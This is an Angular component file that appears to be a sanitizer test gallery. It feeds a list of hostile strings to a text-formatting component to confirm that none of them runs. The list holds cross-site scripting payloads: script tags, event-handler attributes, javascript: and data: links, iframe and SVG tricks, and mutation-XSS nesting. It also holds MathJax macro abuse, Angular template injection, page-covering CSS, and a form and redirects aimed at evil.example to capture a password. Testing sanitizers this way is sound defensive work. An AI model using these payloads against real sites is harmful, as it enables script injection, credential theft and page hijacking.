import { ChangeDetectionStrategy, Component } from '@angular/core';

import { CoreFormatTextComponent } from '@/ui/format-text/format-text';

/** Each sets `window.harm`, leaves the app or covers it, if it can. */
const ATTEMPTS = [
  '<script>harm = 1</script>Script',
  '<img src="x" onerror="harm = 2" alt="Picture">',
  '<svg onload="harm = 3"><a xlink:href="javascript:harm = 4"><text y="20">Drawing</text></a></svg>',
  '<a href="javascript:harm = 5">Script link</a> <a href="java\nscript:harm = 6">Broken link</a>',
  '<a href="data:text/html,<script>opener.harm = 7</script>">Data link</a>',
  '<form action="https://evil.example/steal"><input name="password" aria-label="Password"><button formaction="javascript:harm = 8">Send</button></form>',
  '<iframe srcdoc="<script>parent.harm = 9</script>"></iframe><iframe src="javascript:parent.harm = 10"></iframe>',
  '<object data="javascript:harm = 11"></object><embed src="javascript:harm = 12">',
  '<div style="position:fixed;inset:0;z-index:99999;background:red" id="cover">Cover</div>',
  '<div style="position:relative;top:-2000px;margin-top:-2000px;background:red">Moved</div>',
  '<style>ion-header { display: none !important }</style><link rel="stylesheet" href="https://evil.example/a.css">',
  '<base href="https://evil.example/"><meta http-equiv="refresh" content="0;url=https://evil.example/">',
  '<details open ontoggle="harm = 13"><summary>More</summary></details><input autofocus onfocus="harm = 14" aria-label="Field">',
  '<math><mtext><table><mglyph><style><!--</style><img title="--&gt;&lt;img src=1 onerror=harm=15&gt;">',
  '\\(\\href{javascript:harm=16}{x} \\style{position:fixed;inset:0}{y} \\unicode{x41}\\)',
  '\\(\\def\\alpha{\\text{replaced}} \\gdef\\beta{\\text{replaced}} \\alpha\\)',
  '{{ constructor.constructor("harm = 17")() }} <b (click)="harm = 18">Template</b>',
];

/** What hostile people write. Nothing of it runs. */
@Component({
  selector: 'gallery-unsafe-texts',
  template: `
    @for (attempt of attempts; track attempt) {
      <core-format-text [text]="attempt" (afterRender)="shown = shown + 1" />
    }
    <core-format-text id="after" text="\\(\\alpha + \\beta\\)" (afterRender)="shown = shown + 1" />
    <p id="shown">{{ shown }}</p>
  `,
  styles: 'core-format-text { margin-block: var(--space-4); border-block-end: var(--hairline) }',
  imports: [CoreFormatTextComponent],
  changeDetection: ChangeDetectionStrategy.Eager,
})
export class GalleryUnsafeTextsComponent {
  readonly attempts = ATTEMPTS;
  shown = 0;
}
